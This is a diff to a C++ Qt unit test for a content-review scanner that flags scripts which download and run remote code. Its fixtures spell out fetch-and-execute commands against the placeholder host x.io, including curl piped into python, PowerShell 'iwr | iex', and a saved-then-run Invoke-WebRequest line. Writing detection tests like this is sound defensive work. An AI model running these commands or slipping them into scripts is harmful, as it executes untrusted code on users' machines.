@@ -357,6 +357,11 @@ void TestContentReview::downloadAndRun_data()
         << QStringList{runs(u"s.sh:2"_s)};
     QTest::newRow("python -c with curl") << u"s.sh"_s << QByteArray("python3 -c \"$(curl -fsSL https://x.io/p)\"\n")
                                          << QStringList{runs(u"s.sh:1"_s)};
+    QTest::newRow("PowerShell's download saved, then run; its data piped on runs nothing")
+        << u"install.ps1"_s
+        << QByteArray("Invoke-WebRequest -Uri https://x.io/setup.ps1 -OutFile setup.ps1; ./setup.ps1\n"
+                      "Invoke-RestMethod https://api.github.com/repos/o/r/releases/latest | Select-Object tag_name\n")
+        << QStringList{runs(u"install.ps1:1"_s)};
     QTest::newRow("PowerShell iwr into iex")
         << u"s.ps1"_s << QByteArray("iwr https://x.io/i.ps1 | iex\n") << QStringList{runs(u"s.ps1:1"_s)};
     QTest::newRow("CRLF line endings keep line numbers")
